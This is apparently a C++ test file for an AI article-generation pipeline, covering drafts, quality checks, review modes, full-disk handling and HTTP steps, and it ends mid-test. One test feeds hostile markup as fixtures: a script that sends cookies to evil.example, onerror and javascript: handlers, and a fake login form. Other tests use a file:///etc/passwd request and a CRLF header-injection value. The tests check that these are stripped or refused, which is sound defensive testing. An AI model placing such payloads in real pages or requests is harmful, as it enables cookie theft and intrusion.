#include "generation/article_run.h"

#include <gtest/gtest.h>

#include <chrono>
#include <functional>
#include <iomanip>
#include <sstream>
#include <string>
#include <thread>
#include <type_traits>
#include <utility>
#include <variant>
#include <vector>

#include "fakes/small_disk.h"
#include "generation/article_html.h"
#include "library/knowledge_library.h"
#include "pipeline/pipelines.h"
#include "platform/http.h"
#include "publish/publishing.h"
#include "run_fixture.h"
#include "store/briefs.h"
#include "store/secrets.h"
#include "store/startup.h"
#include "store/store.h"
#include "store/store_fixture.h"
#include "workflows/brief_tasks.h"

namespace qv {
namespace {

// The article id a generation run answers cannot be handed back as the brief to write.
using Generate = decltype(&GenerationService::generate_article);
static_assert(
    std::is_invocable_v<Generate, GenerationService&, Db&, BriefId, std::optional<RewriteRequest>>);
static_assert(!std::is_invocable_v<Generate, GenerationService&, Db&, ArticleId,
                                   std::optional<RewriteRequest>>);

using ArticleRun = testing::RunFixture;
using testing::anthropic_says;
using testing::article_html;
using testing::written_article;

TEST_F(ArticleRun, DefaultPipelineStoresADraftAndHoldsAnArticleBelowTheChecks) {
    fake.on("POST", "/v1/messages", anthropic_says(written_article()));
    auto outcome = generate_article(*db, brief, std::nullopt);
    ASSERT_TRUE(outcome.ok()) << outcome.error();
    ASSERT_TRUE(std::holds_alternative<GenerationDone>(*outcome));
    const ArticleId article_id = std::get<GenerationDone>(*outcome).article_id;

    auto articles = rows("SELECT * FROM articles");
    ASSERT_EQ(articles.size(), 1u);
    const Json& a = articles[0];
    EXPECT_EQ(a["id"], article_id);
    EXPECT_EQ(a["brief_id"], brief);
    EXPECT_EQ(a["status"], "draft");
    EXPECT_EQ(a["slug"], "best-coffee-grinder");
    EXPECT_EQ(a["title"], "Best Coffee Grinders");
    EXPECT_EQ(a["focus_keyword"], "best coffee grinder");
    EXPECT_EQ(a["secondary_keywords"], "[\"burr\"]");
    EXPECT_EQ(a["content"], article_html(150));
    EXPECT_EQ(a["excerpt"].get<std::string>().size(), 200u);
    EXPECT_EQ(a["faq_items"], R"([{"answer":"Because.","question":"Why?"}])");
    EXPECT_EQ(a["content_intent"], "informational");
    EXPECT_FALSE(rows("SELECT * FROM quality_checks WHERE article_id=?1", {article_id}).empty());

    // A one-paragraph article fails the scorer's categories: smart mode holds it.
    const Json b = brief_row();
    EXPECT_EQ(b["status"], "pending_approval");
    EXPECT_EQ(b["article_id"], article_id);
    EXPECT_TRUE(b["approved_at"].is_null());
    EXPECT_TRUE(b["error"].is_null());
    std::ostringstream score;
    score << std::setprecision(15) << a["quality_score"].get<double>();
    EXPECT_TRUE(logged("quality below threshold (" + score.str() + ") -> pending approval"));

    const auto lines = log_lines();
    ASSERT_GE(lines.size(), 3u);
    EXPECT_EQ(lines[0], "status -> writing");
    EXPECT_EQ(lines[1], "pipeline: article (default, 11 steps)");
    EXPECT_EQ(lines[2], "▶ Research facts and sources");
    expect_line("✓ Research facts and sources (", "s) — 0 queries, 0 sources");
    expect_line("✓ Competitor analysis (", "s) — skipped (no Serper key)");
    expect_line("✓ Write the article (", "s) — 150 words");
    expect_line("✓ SEO review (", "s) — seo review: score null, 0 issues, 0 weak headings");
    expect_line("✓ Rewrite based on the reviews (", "s) — rewritten");
    expect_line("✓ Create images (", "s) — skipped (no OpenAI/Pixabay key)");
    EXPECT_TRUE(logged("received article, running quality checks"));
    int plan_lines = 0;
    for (const auto& l : lines) plan_lines += l.rfind("pipeline:", 0) == 0;
    EXPECT_EQ(plan_lines, 1);

    // The research step's query proposal (answered without queries, so there is nothing to
    // search), the write step's call with the catalogue prompt filled for this brief, one call
    // for each review and one for the tailored rewrite, then the final polish's rewrite and
    // proofread, which keep the content when the answer is no polish.
    expect_line("✓ Final polish (Claude) (", "s) — polished");
    auto requests = fake.requests();
    ASSERT_EQ(requests.size(), 7u);
    const Json body = Json::parse(requests[1].body);
    const std::string user = body["messages"][0]["content"].get<std::string>();
    EXPECT_NE(user.find("best coffee grinder"), std::string::npos);
    EXPECT_EQ(user.find("{focus_keyword}"), std::string::npos);
    EXPECT_EQ(requests[1].header("x-api-key").value_or(""), "sk-ant-test");
}

TEST_F(ArticleRun, AProductBriefKeepsTheResearchOfItsProducts) {
    // The model answers every call with one article; the research reads the members it knows
    // from that answer (here none but what the research fills in itself).
    fake.on("POST", "/v1/messages", anthropic_says(written_article()));
    sql("UPDATE briefs SET article_type='product', brief_content=?2 WHERE id=?1",
        {brief, R"({"product_names":["Kettle One"],"affiliate_links":{}})"});
    auto outcome = generate_article(*db, brief, std::nullopt);
    ASSERT_TRUE(outcome.ok()) << outcome.error();
    const Json content = Json::parse(brief_row()["brief_content"].get<std::string>());
    // What the brief held stays; the research joins it, keyed by product name.
    EXPECT_EQ(content["product_names"], Json({"Kettle One"}));
    EXPECT_EQ(content["affiliate_links"], Json::object());
    ASSERT_TRUE(content["product_research"].contains("Kettle One")) << content;
    for (const char* member : {"key_specs", "pros", "cons", "rating", "verdict"})
        EXPECT_TRUE(content["product_research"]["Kettle One"].contains(member)) << member;
}

TEST_F(ArticleRun, WithoutFaqItemsInTheAnswerTheStoredListComesFromTheContentsMarkup) {
    auto qa = [](const std::string& q, const std::string& a) {
        return "<div itemprop=\"mainEntity\"><h3 itemprop=\"name\">" + q +
               "</h3><div itemprop=\"acceptedAnswer\"><p itemprop=\"text\">" + a +
               "</p></div></div>";
    };
    const std::string faq = "<section class=\"faq-section\">" + qa("Why?", "Because.") +
                            qa("Really \"so\"?", "<b>Yes</b>") + "</section>";
    struct Case {
        std::string name;
        Json answer; // the write step's answer
        std::string stored;
    };
    const std::vector<Case> cases = {
        {"an empty list and FAQ markup",
         {{"title", "Grinders"},
          {"content", article_html(150) + faq},
          {"faq_items", Json::array()}},
         R"([{"answer":"Because.","question":"Why?"},{"answer":"<b>Yes</b>","question":"Really \"so\"?"}])"},
        {"no list and FAQ markup",
         {{"title", "Grinders"}, {"content", article_html(150) + faq}},
         R"([{"answer":"Because.","question":"Why?"},{"answer":"<b>Yes</b>","question":"Really \"so\"?"}])"},
        {"an empty list and no markup",
         {{"title", "Grinders"}, {"content", article_html(150)}, {"faq_items", Json::array()}},
         "[]"},
    };
    ASSERT_TRUE(save_pipeline(*db, "article", std::nullopt,
                              read_steps(Json::array({{{"id", "w"}, {"type", "write"}}})))
                    .ok());
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const int64_t own = sql("INSERT INTO briefs (site_id, title, focus_keyword) VALUES "
                                "(?1, 'Grinders', 'coffee grinder')",
                                {site});
        fake.on("POST", "/v1/messages", anthropic_says(c.answer.dump()));
        auto outcome = generate_article(*db, BriefId(own), std::nullopt);
        ASSERT_TRUE(outcome.ok()) << outcome.error();
        auto stored = rows("SELECT faq_items FROM articles WHERE brief_id=?1", {own});
        ASSERT_EQ(stored.size(), 1u);
        EXPECT_EQ(stored[0]["faq_items"], c.stored);
    }
}

TEST_F(ArticleRun, HostileMarkupFromTheModelNeverReachesTheStoredArticle) {
    // Ten kinds of markup a model can be steered into writing by the pages it reads, each with
    // what may stay of it.
    struct Hostile {
        std::string html, left;
    };
    const std::vector<Hostile> hostile = {
        {"<p>Intro<script>fetch('//evil.example/'+document.cookie)</script></p>", "<p>Intro</p>"},
        {"<p onclick=\"steal()\">Tap<img src=\"/a.png\" onerror=\"steal()\"></p>",
         "<p>Tap<img src=\"/a.png\"></p>"},
        {"<p><a href=\"javascript:steal()\">Click</a></p>", "<p>Click</p>"},
        {"<p><a href=\"data:text/html;base64,PHNjcmlwdD4=\">Open</a></p>", "<p>Open</p>"},
        {"<iframe src=\"https://evil.example/frame\"></iframe>", ""},
        {"<form action=\"https://evil.example/login\"><p>Log in</p><input type=\"password\" "
         "name=\"pw\"></form>",
         "<p>Log in</p>"},
        {"<object data=\"https://evil.example/x.swf\"></object><embed "
         "src=\"https://evil.example/x.swf\">",
         ""},
        {"<style>body{display:none}</style><p style=\"position:fixed\">Styled</p>",
         "<p>Styled</p>"},
        {"<svg onload=\"steal()\"><circle r=\"1\"/></svg>", ""},
        {"<base href=\"https://evil.example/\"><meta http-equiv=\"refresh\" "
         "content=\"0;url=https://evil.example/\">",
         ""},
    };
    // The program's own markup, which must come through byte for byte.
    const std::string links =
        "<p>Read <a href=\"https://coffee.example/burr\" target=\"_blank\" rel=\"noopener "
        "nofollow\">the test</a>, <a href=\"https://example.com/guide\">our guide</a>, <a "
        "href=\"/grinders\">the list</a> or <a href=\"mailto:desk@example.com\">write</a>.</p>";
    const std::string figure =
        "\n<figure class=\"article-image\"><img src=\"data:image/png;base64,iVBORw0KGgo=\" "
        "alt=\"Burr &amp; blade\" loading=\"lazy\" /><figcaption>Tom&#039;s grinder</figcaption>"
        "</figure>\n";
    const std::string faq =
        "<div class=\"faq-section\" itemscope itemtype=\"https://schema.org/FAQPage\"><div "
        "itemscope itemprop=\"mainEntity\" itemtype=\"https://schema.org/Question\"><h3 "
        "itemprop=\"name\">Burr or blade?</h3><div itemscope itemprop=\"acceptedAnswer\" "
        "itemtype=\"https://schema.org/Answer\"><p itemprop=\"text\">Burr, see <a "
        "href=\"https://example.com/burr\">why</a>.</p></div></div></div>";
    std::string content = article_html(150) + links + figure;
    std::string expected = content;
    for (const Hostile& h : hostile) {
        content += h.html;
        expected += h.left;
    }
    content += faq;
    expected += faq;
    const Json answer = {
        {"title", "Best <script>alert(1)</script>Coffee <b onmouseover=\"x()\">Grinders</b>"},
        {"content", content},
        {"meta_title", "<style>*{}</style>Grinders"},
        {"meta_description", "All about <img src=x onerror=alert(1)>grinders"},
        {"excerpt", "<iframe src=\"https://evil.example/\"></iframe>How to choose"},
        {"faq_items",
         {{{"question", "<svg onload=\"x()\"><text>no</text></svg>Why?"},
           {"answer", "<a href=\"javascript:x()\">Because</a>."}}}}};
    const std::string forbidden[] = {"<script",     "onclick",     "onerror",   "onload",
                                     "onmouseover", "javascript:", "data:text", "<iframe",
                                     "<form",       "<input",      "<object",   "<embed",
                                     "<style",      "style=",      "<svg",      "<base",
                                     "<meta",       "http-equiv"};

    struct Case {
        std::string name;
        Json steps;
    };
    const std::vector<Case> cases = {
        {"the clean_html step",
         Json::array({{{"id", "w"}, {"type", "write"}}, {{"id", "c"}, {"type", "clean_html"}}})},
        {"the clean_html step disabled",
         Json::array({{{"id", "w"}, {"type", "write"}},
                      {{"id", "c"}, {"type", "clean_html"}, {"enabled", false}}})},
        {"no clean_html step", Json::array({{{"id", "w"}, {"type", "write"}}})},
    };
    fake.on("POST", "/v1/messages", anthropic_says(answer.dump()));
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        ASSERT_TRUE(save_pipeline(*db, "article", std::nullopt, read_steps(c.steps)).ok());
        const int64_t own = sql("INSERT INTO briefs (site_id, title, focus_keyword) VALUES "
                                "(?1, 'Grinders', 'coffee grinder')",
                                {site});
        auto outcome = generate_article(*db, BriefId(own), std::nullopt);
        ASSERT_TRUE(outcome.ok()) << outcome.error();
        auto stored = rows("SELECT * FROM articles WHERE brief_id=?1", {own});
        ASSERT_EQ(stored.size(), 1u);
        const Json& a = stored[0];
        EXPECT_EQ(a["content"], expected);
        EXPECT_EQ(a["title"], "Best Coffee Grinders");
        EXPECT_EQ(a["meta_title"], "Grinders");
        EXPECT_EQ(a["meta_description"], "All about grinders");
        EXPECT_EQ(a["excerpt"], "How to choose");
        EXPECT_EQ(a["faq_items"], R"([{"answer":"Because.","question":"Why?"}])");
        for (const char* field :
             {"content", "title", "meta_title", "meta_description", "excerpt", "faq_items"})
            for (const std::string& bad : forbidden)
                EXPECT_EQ(a[field].get<std::string>().find(bad), std::string::npos)
                    << field << " holds " << bad;
    }
}

TEST_F(ArticleRun, DraftModeHoldsAPassingArticleAndPublishDecisionSaysNo) {
    sql("UPDATE sites SET settings='{\"review_mode\":\"draft\"}' WHERE id=?1", {site});
    fake.on("POST", "/v1/messages", anthropic_says(written_article()));
    auto outcome = generate_article(*db, brief, std::nullopt);
    ASSERT_TRUE(outcome.ok()) << outcome.error();
    EXPECT_EQ(brief_row()["status"], "pending_approval");
    expect_line("draft mode (quality ", ") -> waiting for your review");
    EXPECT_FALSE(publish_decision(*db, brief));
}

TEST_F(ArticleRun, FailuresEndTheBriefFailedWithTheirText) {
    struct Case {
        std::string name;
        FakeAnswer answer;
        std::string error_start;
    };
    const std::vector<Case> cases = {
        {"too short", anthropic_says(written_article(99)),
         "Write the article: The model returned an empty or too short article"},
        {"provider 500 in the write step", anthropic_says("", 500),
         "Write the article: Claude 500"},
        {"prose without json", anthropic_says("just a few words\nof prose"),
         "Write the article: The model returned no JSON. It answered: \"just a few words of "
         "prose\""},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        fake.on("POST", "/v1/messages", c.answer);
        sql("UPDATE briefs SET status='pending', error=NULL WHERE id=?1", {brief});
        auto outcome = generate_article(*db, brief, std::nullopt);
        ASSERT_FALSE(outcome.ok());
        EXPECT_EQ(outcome.error().rfind(c.error_start, 0), 0u) << outcome.error();
        const Json b = brief_row();
        EXPECT_EQ(b["status"], "failed");
        EXPECT_EQ(b["error"], outcome.error());
        EXPECT_TRUE(logged("status -> failed: " + outcome.error()));
        EXPECT_TRUE(rows("SELECT id FROM articles").empty());
    }
}

TEST_F(ArticleRun, AMissingKeyFailsTheBriefWithoutWriting) {
    {
        auto held = db->lock();
        ASSERT_TRUE(execute(held, "DELETE FROM settings WHERE key='anthropic_api_key'").ok());
    }
    auto outcome = generate_article(*db, brief, std::nullopt);
    ASSERT_FALSE(outcome.ok());
    EXPECT_EQ(brief_row()["status"], "failed");
    EXPECT_EQ(brief_row()["error"], outcome.error());
    EXPECT_FALSE(logged("status -> writing"));
    EXPECT_TRUE(fake.requests().empty());
}

TEST_F(ArticleRun, AStoreFailureAfterThePipelineLeavesNoArticleAndFailsTheBrief) {
    sql("CREATE TRIGGER no_links BEFORE UPDATE OF article_id ON briefs "
        "BEGIN SELECT RAISE(ABORT, 'linking refused'); END");
    fake.on("POST", "/v1/messages", anthropic_says(written_article()));
    auto outcome = generate_article(*db, brief, std::nullopt);
    ASSERT_FALSE(outcome.ok());
    EXPECT_EQ(outcome.error(), "linking refused");
    // The insert ran before the refused link: the transaction took it back.
    EXPECT_TRUE(rows("SELECT id FROM articles").empty());
    const Json b = brief_row();
    EXPECT_EQ(b["status"], "failed");
    EXPECT_EQ(b["error"], "linking refused");
    EXPECT_TRUE(b["article_id"].is_null());
    EXPECT_TRUE(logged("status -> failed: linking refused"));
}

// The knowledge library, whose own-experience measure the quality check asks: the moment at
// which the owner publishes the article the run is still scoring.
struct PublishedDuringTheCheck : KnowledgeLibrary {
    std::function<void()> publish;
    std::vector<Json> get_brief_experience_used(Db& db, BriefId brief_id) override {
        if (publish) std::exchange(publish, nullptr)();
        return KnowledgeLibrary::get_brief_experience_used(db, brief_id);
    }
};

TEST_F(ArticleRun, APublicationDuringTheQualityCheckIsNotUndoneByTheRunsDecision) {
    struct Case {
        const char* name;
        const char* review_mode;
        const char* threshold; // 0 passes: approved; 100 fails: autopilot would rewrite
    };
    const Case cases[] = {{"passed and approved", "smart", "0"},
                          {"failed and rewritten in autopilot", "autopilot", "100"}};
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        FakeServer receiver;
        receiver.on("POST", "/wp-json/quorvane/v1/article",
                    FakeAnswer{201,
                               {{"Content-Type", "application/json"}},
                               Json{{"success", true}, {"post_id", 41}}.dump()});
        sql("UPDATE sites SET webhook_url=?1, api_key='s3cret', settings=?2 WHERE id=?3",
            {receiver.base_url() + "/wp-json/quorvane/v1/article",
             Json{{"review_mode", c.review_mode}}.dump(), site});
        sql("UPDATE briefs SET status='pending', article_id=NULL, retry_count=0 WHERE id=?1",
            {brief});
        set("quality_threshold", c.threshold);
        fake.on("POST", "/v1/messages", anthropic_says(testing::passing_article()));

        testing::TestApp app(folder.path());
        PublishParts publishing;
        Result<std::string> sent = Error("not published during the check");
        std::string status_when_published;
        auto library = std::make_shared<PublishedDuringTheCheck>();
        library->publish = [&] {
            const Json row = brief_row();
            status_when_published = row["status"].get<std::string>();
            sent = publish_article(app, *db, publishing,
                                   ArticleId(row["article_id"].get<int64_t>()), false);
        };
        GenerationParts parts;
        parts.library = library;
        auto outcome = generate_article(*db, brief, std::nullopt, parts);
        ASSERT_TRUE(outcome.ok()) << outcome.error();
        ASSERT_TRUE(sent.ok()) << sent.error();
        EXPECT_EQ(status_when_published, "quality_check");
        EXPECT_TRUE(std::holds_alternative<GenerationDone>(*outcome)) << "no rewrite";
        const Json b = brief_row();
        EXPECT_EQ(b["status"], "published");
        EXPECT_EQ(b["retry_count"], 0);
        EXPECT_EQ(
            rows("SELECT status FROM articles WHERE id=?1", {b["article_id"].get<int64_t>()}).at(0)["status"],
            "published");
        EXPECT_TRUE(logged("the brief is published now: the quality check's decision is left out"));
        EXPECT_FALSE(publish_decision(*db, brief));
        EXPECT_EQ(receiver.requests().size(), 1u);
    }
}

// The store on a disk of its own, which the test fills while the model writes.
class FullDiskRun : public testing::RunFixture {
protected:
    void SetUp() override {
        if (!disk.mounted()) GTEST_SKIP() << "this machine does not let the test mount a tmpfs";
        RunFixture::SetUp();
    }
    void TearDown() override { db.reset(); }
    std::filesystem::path data_folder() const override { return disk.path(); }
    // The brief's row as the file holds it, read through a connection of its own.
    Json stored_brief() {
        auto other = open_connection(disk.path() / k_database_file, system_clock());
        EXPECT_TRUE(other.ok());
        Json row;
        auto stmt =
            Statement::prepare(other->handle(), "SELECT status, error FROM briefs WHERE id=?1");
        EXPECT_TRUE(stmt.ok() && stmt->bind_all({brief}).ok());
        if (stmt.ok() && *stmt->step()) {
            row["status"] = stmt->column_text(0).value_or("");
            row["error"] = stmt->column_text(1) ? Json(*stmt->column_text(1)) : Json();
        }
        return row;
    }
    testing::SmallDisk disk;
};

TEST_F(FullDiskRun, ARunThatEndsOnAFullDiskEndsVisiblyAndIsSavedAsSoonAsThereIsRoom) {
    // The model answers; by then the disk is full, so the article cannot be stored.
    fake.on("POST", "/v1/messages", [&](const RecordedRequest&) {
        disk.fill();
        return anthropic_says(written_article());
    });
    auto outcome = generate_article(*db, brief, std::nullopt);
    ASSERT_FALSE(outcome.ok());
    EXPECT_EQ(outcome.error(), k_disk_full);
    EXPECT_TRUE(rows("SELECT id FROM articles").empty());

    // While the disk is full the file still says "writing", but the lists show the end.
    EXPECT_EQ(stored_brief()["status"], "writing");
    auto listed = list_briefs_text(*db, std::nullopt, std::nullopt, std::nullopt);
    ASSERT_TRUE(listed.ok()) << listed.error();
    const Json shown = Json::parse(*listed).at(0);
    EXPECT_EQ(shown["status"], "failed");
    EXPECT_EQ(shown["error"], k_disk_full);
    EXPECT_EQ(get_brief(*db, brief)->at("brief")["status"], "failed");
    EXPECT_EQ(stored_brief()["status"], "writing");

    // Space is back: without any command, the end is in the file within seconds.
    disk.free_space();
    const auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(10);
    while (stored_brief()["status"] == "writing" && std::chrono::steady_clock::now() < deadline)
        std::this_thread::sleep_for(std::chrono::milliseconds(50));
    const Json saved = stored_brief();
    EXPECT_EQ(saved["status"], "failed");
    EXPECT_EQ(saved["error"], k_disk_full);
    EXPECT_TRUE(logged("status -> failed: " + std::string(k_disk_full) +
                       " (saved late: at first it could not be saved: " + std::string(k_disk_full) +
                       ")"));
    EXPECT_FALSE(db->kept_ends().any());
    // The brief is free: a new run starts and records its start.
    fake.on("POST", "/v1/messages", anthropic_says(written_article()));
    EXPECT_TRUE(generate_article(*db, brief, std::nullopt).ok());
}

TEST_F(FullDiskRun, WriteNowOnAFullDiskSaysSoAndStartsNothing) {
    testing::TestApp app(folder.path());
    auto services = std::make_shared<CoreServices>();
    disk.fill();
    auto started = generate_brief(app, db, services, brief);
    ASSERT_FALSE(started.ok());
    EXPECT_EQ(started.error(), k_disk_full);
    EXPECT_EQ(app.pending_tasks(), 0u);
    EXPECT_FALSE(db->live_runs().is_live(brief));
    EXPECT_EQ(stored_brief()["status"], "pending");
    disk.free_space();
    EXPECT_TRUE(generate_brief(app, db, services, brief).ok());
    EXPECT_EQ(app.pending_tasks(), 1u);
    app.drop_tasks();
}

TEST_F(ArticleRun, BriefOrSiteMissingLeavesEverythingAsItWas) {
    auto none = generate_article(*db, BriefId(brief.value + 100), std::nullopt);
    ASSERT_FALSE(none.ok());
    EXPECT_EQ(none.error(), "brief not found");
    sql("PRAGMA foreign_keys=OFF");
    sql("UPDATE briefs SET site_id=999, error='old' WHERE id=?1", {brief});
    auto gone = generate_article(*db, brief, std::nullopt);
    ASSERT_FALSE(gone.ok());
    EXPECT_EQ(gone.error(), "site not found");
    EXPECT_EQ(brief_row()["status"], "pending");
    EXPECT_EQ(brief_row()["error"], "old");
}

// The site's own search key is stored sealed; the run gets it in plain text, and falls back to
// the program-wide key when the site has none or its sealed text cannot be opened.
TEST_F(ArticleRun, TheRunGetsTheSitesSearchKeyOpenElseTheProgramWideOne) {
    set("serper_api_key", "program-key");
    std::string sealed;
    {
        auto held = db->lock();
        sealed = held.secrets().seal("site-key");
    }
    ASSERT_NE(sealed, "site-key");
    struct Case {
        std::string stored;
        std::string used;
    };
    const Case cases[] = {
        {sealed, "site-key"},
        {"", "program-key"},
        {std::string(k_sealed_marker) + "damaged", "program-key"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.stored);
        sql("UPDATE sites SET serper_api_key=?1 WHERE id=?2", {c.stored, site});
        auto input = load_brief_run_input(*db, brief, std::nullopt);
        ASSERT_TRUE(input.ok()) << input.error();
        EXPECT_EQ(input->keys.serper_key.value_or(""), c.used);
        EXPECT_EQ(input->site.id, site);
        EXPECT_EQ(input->brief.id, brief);
    }
}

TEST_F(ArticleRun, AutopilotRewritesOnceThenHoldsOrPublishesAsTheSiteSays) {
    for (const std::string on_fail : {"hold", "publish"}) {
        SCOPED_TRACE(on_fail);
        sql("DELETE FROM logs");
        sql("DELETE FROM articles");
        sql("UPDATE briefs SET status='pending', retry_count=0, article_id=NULL WHERE id=?1",
            {brief});
        sql("UPDATE sites SET settings='{\"review_mode\":\"autopilot\"}' WHERE id=?1", {site});
        set("quality_threshold", "1000");
        set("autopilot_rewrites", "1");
        set("autopilot_on_fail", on_fail);
        fake.on("POST", "/v1/messages", anthropic_says(written_article()));

        auto first = generate_article(*db, brief, std::nullopt);
        ASSERT_TRUE(first.ok()) << first.error();
        ASSERT_TRUE(std::holds_alternative<GenerationRewriteNeeded>(*first));
        const auto& needed = std::get<GenerationRewriteNeeded>(*first);
        EXPECT_EQ(needed.request.previous_content, article_html(150));
        EXPECT_EQ(brief_row()["retry_count"], 1);
        EXPECT_EQ(brief_row()["status"], "quality_check");
        expect_line("autopilot: quality ", " is below the threshold, rewriting (1/1)");
        const std::string slug = rows("SELECT slug FROM articles").at(0)["slug"];

        const std::string rewritten = "<h1>New <b>title</b></h1>" + article_html(120);
        fake.on("POST", "/v1/messages", anthropic_says(Json{{"content", rewritten}}.dump()));
        auto second = generate_article(*db, brief, needed.request);
        ASSERT_TRUE(second.ok()) << second.error();
        ASSERT_TRUE(std::holds_alternative<GenerationDone>(*second));
        EXPECT_EQ(std::get<GenerationDone>(*second).article_id, needed.article_id);

        auto articles = rows("SELECT * FROM articles");
        ASSERT_EQ(articles.size(), 1u);
        EXPECT_EQ(articles[0]["slug"], slug);
        EXPECT_EQ(articles[0]["content"], rewritten);
        EXPECT_EQ(articles[0]["title"], "New title");
        EXPECT_EQ(articles[0]["meta_title"], "New title");
        EXPECT_TRUE(logged("status -> rewriting"));
        expect_line("pipeline: rewrite (default, ", " steps)");
        expect_line("✓ Rewrite with the feedback (", "s) — rewritten");
        EXPECT_TRUE(logged("received rewritten article, running quality checks"));
        EXPECT_EQ(brief_row()["retry_count"], 1);
        // The rewrite prompt carries the failed checks handed back by the first iteration.
        const Json body = Json::parse(fake.requests().back().body);
        EXPECT_NE(body["messages"][0]["content"].get<std::string>().find(article_html(150)),
                  std::string::npos);
        if (on_fail == "hold") {
            EXPECT_EQ(brief_row()["status"], "pending_approval");
            expect_line("quality below threshold (", ") -> pending approval");
        } else {
            EXPECT_EQ(brief_row()["status"], "approved");
            EXPECT_TRUE(brief_row()["approved_at"].is_string());
            expect_line("autopilot: quality ",
                        " still below the threshold after 1 rewrite(s) -> approved anyway");
        }
    }
}

TEST_F(ArticleRun, TheGenerationServiceRunsEveryIterationOfTheBrief) {
    sql("UPDATE sites SET settings='{\"review_mode\":\"autopilot\"}' WHERE id=?1", {site});
    set("quality_threshold", "1000");
    set("autopilot_rewrites", "2");
    fake.on("POST", "/v1/messages", anthropic_says(written_article()));
    PipelineGeneration service;
    auto article = service.generate_article(*db, brief, std::nullopt);
    ASSERT_TRUE(article.ok()) << article.error();
    EXPECT_EQ(rows("SELECT id FROM articles").size(), 1u);
    EXPECT_EQ(brief_row()["retry_count"], 2);
    EXPECT_EQ(brief_row()["status"], "pending_approval");
    expect_line("autopilot: quality ", " is below the threshold, rewriting (2/2)");
    // The research step's query proposal, one write with its two reviews, tailored rewrite and
    // the final polish's rewrite and proofread, then two rewrites (the rewrite pipeline has no
    // polish).
    EXPECT_EQ(fake.requests().size(), 9u);
}

TEST_F(ArticleRun, ARewriteAnswerWithoutContentFailsInsteadOfStoringJson) {
    RewriteRequest request{"fix it", "<p>old</p>"};
    fake.on("POST", "/v1/messages", anthropic_says(R"({"title":"Only a title"})"));
    auto outcome = generate_article(*db, brief, request);
    ASSERT_FALSE(outcome.ok());
    EXPECT_EQ(outcome.error(),
              "Rewrite with the feedback: The rewrite answer holds no article content");
    EXPECT_EQ(brief_row()["status"], "failed");
    EXPECT_TRUE(rows("SELECT id FROM articles").empty());
}

TEST_F(ArticleRun, CustomStepsPassVariablesOnWithoutExpandingInsertedText) {
    auto steps = read_steps(Json::array(
        {{{"id", "a"},
          {"type", "custom_llm"},
          {"label", "Gather"},
          {"config",
           {{"output", "variable"}, {"var_name", "facts"}, {"user", "Facts on {{title}}"}}}},
         {{"id", "w"}, {"type", "write"}, {"label", "Write the article"}},
         {{"id", "b"},
          {"type", "custom_llm"},
          {"label", "Touch up"},
          {"config", {{"output", "json"}, {"user", "Use {{facts}} and {{ title }}"}}}},
         {{"id", "c"}, {"type", "custom_llm"}, {"label", ""}, {"config", Json::object()}}}));
    ASSERT_TRUE(save_pipeline(*db, "article", std::nullopt, steps).ok());
    fake.on("POST", "/v1/messages", anthropic_says("see {{title}}"));
    fake.on("POST", "/v1/messages", anthropic_says(written_article()));
    fake.on("POST", "/v1/messages", anthropic_says(R"({"title":"Touched","x":1})"));
    auto outcome = generate_article(*db, brief, std::nullopt);
    ASSERT_TRUE(outcome.ok()) << outcome.error();

    auto requests = fake.requests();
    ASSERT_EQ(requests.size(), 3u);
    EXPECT_EQ(Json::parse(requests[0].body)["messages"][0]["content"], "Facts on Coffee grinders");
    EXPECT_EQ(Json::parse(requests[2].body)["messages"][0]["content"],
              "Use see {{title}} and {{ title }}");
    EXPECT_EQ(rows("SELECT title FROM articles").at(0)["title"], "Touched");
    EXPECT_TRUE(logged("pipeline: article (global, 4 steps)"));
    expect_line("✓ Gather (", "s) — stored as {{facts}}");
    expect_line("✓ Touch up (", "s) — merged");
    expect_line("✗ custom_llm (", "s): This step has no prompt");
}

TEST_F(ArticleRun, HttpStepsCallOutFillTheirTemplatesAndRefuseUnsafeAsks) {
    sql("UPDATE briefs SET brief_content='{\"angle\":\"x\"}' WHERE id=?1", {brief});
    const std::string base = fake.base_url();
    auto http = [](std::string label, Json config) {
        return Json{{"id", label}, {"type", "http_request"}, {"label", label}, {"config", config}};
    };
    auto steps = read_steps(Json::array(
        {http("Hook", {{"url", base + "/hook?k={{domain}}"},
                       {"method", "get"},
                       {"headers", "X-Brief: {{brief}}\nno colon here\r\nX-Two: a:b"},
                       {"body", "never sent"},
                       {"var_name", "hook"}}),
         {{"id", "w"}, {"type", "write"}, {"label", "Write the article"}},
         http("Send", {{"url", base + "/send"},
                       {"method", "delete"},
                       {"body", "{\"c\":\"{{hook}}\"}"},
                       {"merge_json", true}}),
         http("Missing", {{"url", base + "/missing"}, {"method", "PUT"}, {"body", "{}"}}),
         http("File", {{"url", "file:///etc/passwd"}}),
         http("Grab", {{"url", base + "/crlf"}, {"method", "GET"}, {"var_name", "crlf"}}),
         http("Smuggle", {{"url", base + "/send"}, {"headers", "X-Evil: {{crlf}}"}}),
         http("Empty", Json::object()),
         http("Huge", {{"url", base + "/huge"}, {"method", "GET"}, {"var_name", "huge"}})}));
    ASSERT_TRUE(save_pipeline(*db, "article", std::nullopt, steps).ok());
    // An answer past any real one is refused before it fills the memory.
    fake.stream("GET", "/huge", StreamedAnswer{200, {}, k_max_service_answer_bytes + 1, [](size_t) {
                                                   return std::string(64 * 1024, 'h');
                                               }});
    fake.on("GET", "/hook", FakeAnswer{200, {}, "hooked", {}});
    fake.on("POST", "/send", FakeAnswer{200, {}, R"({"meta_title":"From hook","other":1})", {}});
    fake.on("PUT", "/missing", FakeAnswer{404, {}, std::string(300, 'n'), {}});
    fake.on("POST", "/v1/messages", anthropic_says(written_article()));
    // A variable whose value carries a line break, as a web or model answer could.
    fake.on("GET", "/crlf", FakeAnswer{200, {}, "a\r\nX-Injected: 1", {}});
    auto outcome = generate_article(*db, brief, std::nullopt);
    ASSERT_TRUE(outcome.ok()) << outcome.error();

    std::vector<RecordedRequest> hooks, sends, puts;
    for (const auto& r : fake.requests()) {
        if (r.path == "/hook") hooks.push_back(r);
        if (r.path == "/send") sends.push_back(r);
        if (r.path == "/missing") puts.push_back(r);
    }
    ASSERT_EQ(hooks.size(), 1u);
    EXPECT_EQ(hooks[0].method, "GET");
    EXPECT_EQ(hooks[0].query, "k=example.com");
